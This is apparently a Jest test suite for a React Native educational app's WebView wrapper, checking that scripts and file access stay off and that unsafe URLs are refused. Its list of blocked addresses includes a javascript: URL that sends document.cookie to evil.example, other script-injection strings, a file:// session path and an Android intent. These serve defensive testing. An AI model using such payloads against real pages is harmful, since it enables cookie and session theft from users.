import { render } from '@testing-library/react-native';
import type { ComponentType, ReactElement } from 'react';
import { Linking } from 'react-native';

import { BookDocument } from '@/components/books/book-views';
import { FullScreenVideo } from '@/components/course/full-screen-video';
import { TextPanel } from '@/components/course/text-panel';
import { VideoBlock } from '@/components/course/video-block';
import { AppWebView } from '@/platform/web-view';
import type { SafeAreaDouble } from '@/test-support/safe-area-double';

type Recorded = Record<string, unknown>;

// react-native-webview has no jest build; record what the door hands to the system WebView.
const mockGiven: Recorded[] = [];
jest.mock('react-native-webview', () => {
  const { View } = jest.requireActual<{ View: ComponentType }>('react-native');
  return {
    WebView: function WebView(props: Recorded) {
      mockGiven.push(props);
      return <View />;
    },
  };
});
jest.mock('react-native-safe-area-context', () =>
  jest.requireActual<SafeAreaDouble>('@/test-support/safe-area-double').safeArea(),
);

const noop = () => undefined;
// The real door to the system, watched where it meets the system.
const system = jest.spyOn(Linking, 'openURL');

beforeEach(() => {
  mockGiven.length = 0;
  system.mockReset().mockResolvedValue(true);
});

/** Lets the door's own promise settle, so that what it handed over is recorded. */
const settle = () => new Promise((resolve) => setTimeout(resolve, 0));

function lastGiven(): Recorded {
  const given = mockGiven.at(-1);
  expect(given).toBeDefined();
  // The fallback only satisfies the type checker; with nothing recorded, the expectation above has
  // already failed the test.
  return given ?? {};
}

describe('the device web view', () => {
  test.each<[string, ReactElement, boolean]>([
    ['a lesson text', <TextPanel key="t" html="<p>Read me</p>" height={300} label="Lesson text" />, false],
    ['a book', <BookDocument key="b" html="<p>Read me</p>" label="Book" />, false],
    [
      'the inline video page',
      <VideoBlock key="v" html="<p>player</p>" tablet={false} failed={false} onFailure={noop} onExpand={noop} />,
      true,
    ],
    [
      'the full-screen video page',
      <FullScreenVideo key="f" html="<p>player</p>" title="Lesson" landscape={false} onClose={noop} />,
      true,
    ],
  ])('%s runs scripts only when it needs them, and never reads files', (_name, element, scripts) => {
    render(element);
    const given = lastGiven();
    expect(given.javaScriptEnabled).toBe(scripts);
    expect(given.allowFileAccess).toBe(false);
    expect(given.allowFileAccessFromFileURLs).toBe(false);
    expect(given.allowUniversalAccessFromFileURLs).toBe(false);
  });

  test('a caller cannot switch file access back on, and a missing scripts setting is off', () => {
    // The cast through unknown bypasses the prop types, so the object can carry file-access
    // switches and leave out javaScriptEnabled.
    const props = {
      source: { html: '<p>x</p>' },
      allowFileAccess: true,
      allowUniversalAccessFromFileURLs: true,
    } as unknown as Parameters<typeof AppWebView>[0];
    render(<AppWebView {...props} />);
    const given = lastGiven();
    expect(given.javaScriptEnabled).toBe(false);
    expect(given.allowFileAccess).toBe(false);
    expect(given.allowUniversalAccessFromFileURLs).toBe(false);
  });
});

type Decide = (request: { url: string }) => boolean;

function decision(): Decide {
  const decide = lastGiven().onShouldStartLoadWithRequest;
  expect(decide).toEqual(expect.any(Function));
  return decide as Decide;
}

const NOT_PAGES: [string, string][] = [
  ['a script', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
  ['a script in capitals after spaces', '  JAVASCRIPT:alert(1)'],
  ['a script that names the site as its host', 'javascript://school.example/%0aalert(1)'],
  ['a data document', 'data:text/html,<script>alert(1)</script>'],
  ['a local file', 'file:///data/data/org.solvane.app/files/session'],
  ['an Android intent', 'intent://school.example/#Intent;scheme=https;end'],
];

describe('what the device web view loads', () => {
  test.each([
    ['a secure page', 'https://school.example/reading/quiet-hour/'],
    ['a plain page', 'http://127.0.0.1:8787/shop/'],
    ['the empty page', 'about:blank'],
  ])('opened at %s, it loads it as given', (_label, uri) => {
    render(<AppWebView source={{ uri }} javaScriptEnabled={false} />);
    expect(lastGiven().source).toEqual({ uri });
  });

  test.each(NOT_PAGES)('opened at %s, it shows the empty page instead', (_label, uri) => {
    render(<AppWebView source={{ uri, headers: { 'X-Kept': '1' } }} javaScriptEnabled />);
    expect(lastGiven().source).toEqual({ uri: 'about:blank', headers: { 'X-Kept': '1' } });
  });

  test('every address reaches the app’s decision, whatever origin list the caller gave', () => {
    render(<AppWebView source={{ uri: 'https://school.example/' }} javaScriptEnabled originWhitelist={['https://*']} />);
    expect(lastGiven().originWhitelist).toEqual(['*']);
  });

  test.each<[string, string, boolean, string[]]>([
    ['a page', 'https://school.example/reading/2/', true, []],
    ['the empty page', 'about:blank', true, []],
    ['mail, which goes to the system', 'mailto:office@school.example', false, ['mailto:office@school.example']],
    ...NOT_PAGES.map(([label, url]): [string, string, boolean, string[]] => [label, url, false, []]),
  ])('without a decision of its own, a page that goes to %s: loads %p', async (_label, url, loads, handedOver) => {
    render(<AppWebView source={{ uri: 'https://school.example/' }} javaScriptEnabled />);
    expect(decision()({ url })).toBe(loads);
    await settle();
    expect(system.mock.calls).toEqual(handedOver.map((handed) => [handed]));
  });

  test.each(NOT_PAGES)('a caller that lets everything in still cannot load %s', (_label, url) => {
    const callerAllows = jest.fn(() => true);
    render(
      <AppWebView source={{ uri: 'https://school.example/' }} javaScriptEnabled onShouldStartLoadWithRequest={callerAllows} />,
    );
    expect(decision()({ url })).toBe(false);
    expect(callerAllows).toHaveBeenCalledWith({ url });
  });

  test("a caller's own decision stands for pages", () => {
    const callerDecides = jest.fn((request: { url: string }) => request.url.includes('school.example'));
    render(
      <AppWebView source={{ uri: 'https://school.example/' }} javaScriptEnabled onShouldStartLoadWithRequest={callerDecides} />,
    );
    expect(decision()({ url: 'https://school.example/shop/' })).toBe(true);
    expect(decision()({ url: 'https://evil.example/' })).toBe(false);
  });

  test.each<[string, string, string[]]>([
    ['a page goes to the browser', 'https://player.vimeo.com/video/1', ['https://player.vimeo.com/video/1']],
    ['a script goes nowhere', 'javascript:alert(1)', []],
    ['an intent goes nowhere', 'intent://scan/#Intent;scheme=zxing;end', []],
  ])("a page's request for a new window passes the system's door: %s", async (_label, targetUrl, handedOver) => {
    render(<AppWebView source={{ html: '<p>player</p>' }} javaScriptEnabled />);
    const openWindow = lastGiven().onOpenWindow as (event: { nativeEvent: { targetUrl: string } }) => void;
    openWindow({ nativeEvent: { targetUrl } });
    await settle();
    expect(system.mock.calls).toEqual(handedOver.map((handed) => [handed]));
  });

  test('the PDF mark is the web build’s alone and does not reach the system WebView', () => {
    render(<AppWebView source={{ uri: 'https://school.example/a.pdf' }} javaScriptEnabled pdfFile />);
    expect(lastGiven()).not.toHaveProperty('pdfFile');
  });
});
